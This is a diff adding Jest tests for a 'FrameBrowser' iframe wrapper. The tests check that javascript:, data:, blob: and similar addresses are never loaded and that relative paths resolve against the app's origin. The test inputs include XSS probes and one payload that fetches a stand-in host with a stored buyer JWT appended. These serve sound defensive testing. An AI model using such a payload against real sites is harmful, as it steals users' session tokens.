@@ -70,4 +70,32 @@ describe('FrameBrowser', () => {
     expect(worker.arm).not.toHaveBeenCalled();
     expect(location.replace).toHaveBeenCalledWith(PAGE);
   });
+
+  it.each([
+    'javascript:fetch("//other.test/"+top.localStorage.getItem("buyerjwt"))',
+    ' JavaScript:alert(1)',
+    'java\tscript:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'blob:http://127.0.0.1/1',
+    'about:blank',
+    'weixin://dl/business',
+  ])('never puts %j into the frame, which would run it with the app’s own origin', async (address) => {
+    const { frame } = fakeFrame();
+    const worker: HeaderWorker = { arm: jest.fn(async () => ({ disarm: jest.fn() })) };
+    const events = { onLoadStart: jest.fn(), onNavigationStateChange: jest.fn() };
+    browser = new FrameBrowser(frame as unknown as HTMLIFrameElement, () => events, worker);
+    browser.load(address, HEADERS);
+    browser.load(address, undefined);
+    await settle();
+    expect(frame.src).toBe('');
+    expect(worker.arm).not.toHaveBeenCalled();
+    expect(events.onLoadStart).not.toHaveBeenCalled();
+  });
+
+  it('reads a relative address against the app’s window, as the frame would', async () => {
+    const { frame } = fakeFrame();
+    browser = new FrameBrowser(frame as unknown as HTMLIFrameElement, () => ({}), { arm: jest.fn() });
+    browser.load('/m/orders?state=paid', undefined);
+    expect(frame.src).toBe(`${window.location.origin}/m/orders?state=paid`);
+  });
 });
